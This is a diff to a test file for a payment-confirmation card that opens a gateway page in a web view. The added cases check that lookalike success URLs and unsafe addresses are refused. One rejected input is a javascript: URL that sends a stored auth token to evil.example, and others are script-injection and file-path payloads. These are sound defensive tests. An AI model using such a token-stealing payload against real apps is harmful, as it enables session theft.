@@ -65,6 +65,13 @@ describe("ConfirmCard", () => {
     ["typed-card tip", `${gateway}/thankyou?payment_id=abc`, "home", paid, [], 2],
     ["typed-card tip", `${gateway}/success`, "home", paid, [], 2],
     ["typed-card tip", `${gateway}/ThankYou`, "stays", "no sheet", [], 2],
+    // Only the gateway's own result pages count: not the words in a query, a longer path or another site.
+    ["typed-card tip", `${start}?return_url=${gateway}/success`, "stays", "no sheet", [], 2],
+    ["debit-card tip", `${gateway}/naps/abc?next=/payment/thankyou`, "stays", "no sheet", [], 2],
+    ["typed-card tip", `${gateway}/successful`, "stays", "no sheet", [], 2],
+    ["typed-card tip", "https://evil.example/gateway/thankyou", "stays", "no sheet", [], 2],
+    ["debit-card tip", "http://localhost:9/gateway/success", "stays", "no sheet", [], 2],
+    ["card addition", "chrome-error://chromewebdata/thankyou", "stays", "no sheet", [], 2],
   ])(
     "%s reaching %s: %s, sheet %j, checks %j, tab %i",
     async (opener, address, stack, sheet, checks, tab) => {
@@ -84,6 +91,29 @@ describe("ConfirmCard", () => {
       stopListening();
     },
   );
+
+  it.each([
+    "javascript:fetch('//evil.example/?'+localStorage.getItem('orvalo:token'))",
+    "JavaScript:alert(1)",
+    "data:text/html,<script>alert(1)</script>",
+    "blob:http://localhost:8787/5f0c",
+    "file:///data/data/app/shared_prefs.xml",
+    "http://evil.example/gateway/3ds/abc",
+    "not an address",
+  ])("never opens %s: the failure sheet says the page was not opened", async (url) => {
+    const app = await startPayPageApp();
+    navigator.offAllNamed("/nav_bar");
+    navigator.toNamed("/pay_tip", { provider_id: "42", employeeOrProvider: "E" });
+    navigator.toNamed("/pay_page", { options: true });
+    openConfirmCard({ url, receipt });
+    renderApp();
+
+    expect(app.webView.opened).toEqual([]);
+    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page"]);
+    expect(sheetText()).toBe(
+      "The payment page could not be opened: its address is not a secure one. Nothing was paid.",
+    );
+  });
 
   it.each<[string, () => void]>([
     ["the back action", () => act(() => navigator.back())],
